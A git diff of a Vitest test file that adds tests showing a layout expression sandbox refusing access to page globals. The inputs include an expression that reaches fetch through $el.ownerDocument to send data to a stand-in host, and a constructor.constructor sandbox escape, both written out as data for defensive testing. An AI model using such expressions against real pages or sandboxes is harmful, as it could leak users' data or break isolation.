@@ -73,6 +73,16 @@ describe('expressions and statements', () => {
     expect(scope).toMatchObject({ count: 1, label: 'start', ...after });
   });
 
+  it("gives Alpine's raw evaluation the same evaluator", () => {
+    const { el } = section();
+    expect(Alpine.evaluateRaw(el, 'add(count)', { scope: { count: 4 } })).toBe(8);
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
+    vi.useFakeTimers({ toFake: ['setTimeout'] });
+    expect(Alpine.evaluateRaw(el, 'document.title')).toBeUndefined();
+    expect(warn.mock.calls[0][0]).toContain('"document" is not available to layout expressions');
+    vi.clearAllTimers();
+  });
+
   it('sees the scope option before the element data and assigns to the member owner', () => {
     const { el, scope } = section();
     expect(Alpine.evaluate(el, 'count + step', { scope: { count: 10, step: 2 } })).toBe(12);
@@ -256,6 +266,35 @@ describe('errors', () => {
     $('#fine').click();
     expect(warn.mock.calls.map(([text]) => /Expression: "([^"]*)"/.exec(text)![1])).toEqual(['explode', 'explode(); clicks++']);
     expect(scopeOf($('[x-data]'))!.clicks).toBe(1);
+    vi.clearAllTimers();
+  });
+
+  it.each([
+    ['a global of the page', 'window.location.href', '"window" is not available to layout expressions'],
+    ['a way to the page through an element', "$el.ownerDocument.defaultView.fetch('https://elsewhere.example/?' + shared)", '"ownerDocument" is not available to layout expressions'],
+    ['a constructor', "label.constructor.constructor('return 1')()", '"constructor" is not available to layout expressions'],
+  ])('refuses %s when it parses, reports it once with the layout, and the text does nothing', (_name, expression, message) => {
+    const warn = warnings();
+    registerController('quietCtrl', (scope) => {
+      scope.label = 'kept';
+    });
+    const html = `<div x-data="quietCtrl"><p x-text="${expression.replace(/"/g, '&quot;')}">a</p><i x-init="${expression.replace(/"/g, '&quot;')}">b</i></div>`;
+    renderer.render(view, html, { controller: null, parentScope: bodyScope, layout: '/content/planted.content.html' });
+    expect(warn).toHaveBeenCalledTimes(1);
+    expect(warn.mock.calls[0][0]).toBe(`Alpine Expression Error: ${message}\n\nExpression: "${expression}"\n\nLayout: /content/planted.content.html\n\n`);
+    expect(Array.from(view.querySelectorAll('p, i'), (el) => el.textContent)).toEqual(['a', 'b']);
+    expect(scopeOf($('[x-data]'))!.label).toBe('kept');
+    vi.clearAllTimers();
+  });
+
+  it("sees no global of the page but the layouts' own, which it cannot replace", () => {
+    const warn = warnings();
+    const { el } = section();
+    expect(Alpine.evaluate(el, "[String(count), Number('2'), ['', 'a'].filter(Boolean), Object.keys(item)]")).toEqual(['1', 2, ['a'], ['name']]);
+    expect(Alpine.evaluate(el, 'Math.max(count, 2)')).toBeUndefined();
+    expect(warn.mock.calls[0][0]).toContain('Math is not defined');
+    Alpine.evaluate(el, 'String = null; Object.keys = null');
+    expect(Alpine.evaluate(el, 'String(count) + Object.keys(item)')).toBe('1name');
     vi.clearAllTimers();
   });
 
